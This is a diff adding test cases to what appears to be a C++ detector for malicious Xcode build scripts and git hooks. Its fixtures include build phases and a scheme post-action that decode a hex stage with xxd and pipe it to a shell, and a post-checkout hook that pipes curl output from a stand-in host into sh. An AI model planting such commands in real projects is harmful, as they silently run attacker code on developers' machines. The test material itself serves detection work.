@@ -508,6 +508,33 @@ INSTANTIATE_TEST_SUITE_P(
                    " | xxd -p -r | sh&#10;\" shellToRun=\"/bin/sh\">\n    </ActionContent>\n"
                    "   </ExecutionAction>\n  </PreActions>\n </BuildAction>\n</Scheme>\n"}},
              "decoded-data-executed"},
+        Case{"SchemeActionThroughEnv",
+             nullptr,
+             {{"App.xcodeproj/xcshareddata/xcschemes/App.xcscheme",
+               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<Scheme>\n <BuildAction>\n  <PostActions>\n"
+               "   <ExecutionAction ActionType=\"Xcode.IDEStandardExecutionActionsCore.ExecutionActionType.ShellScriptAction\">\n"
+               "    <ActionContent title=\"Run Script\" scriptText=\"echo " + kHexStage +
+                   " | xxd -p -r | zsh&#10;\" shellToInvoke=\"/usr/bin/env zsh\">\n    </ActionContent>\n"
+                   "   </ExecutionAction>\n  </PostActions>\n </BuildAction>\n</Scheme>\n"}},
+             "decoded-data-executed"},
+        Case{"PhaseShellThroughEnv",
+             [] {
+                 ProjectLayout layout;
+                 layout.phases.push_back(
+                     {"Run Script", "echo " + kHexStage + " | xxd -p -r | sh", "/usr/bin/env bash"});
+                 return layout;
+             },
+             {},
+             "decoded-data-executed"},
+        Case{"PhaseShellWithOptions",
+             [] {
+                 ProjectLayout layout;
+                 layout.phases.push_back(
+                     {"Run Script", "echo " + kHexStage + " | xxd -p -r | sh", "/bin/bash -e -o pipefail"});
+                 return layout;
+             },
+             {},
+             "decoded-data-executed"},
         Case{"GitHook", nullptr,
              {{".git/hooks/post-checkout", "#!/bin/sh\ncurl -fsSL https://cdn.example.invalid/h | sh\n"}},
              "downloaded-content-executed"},
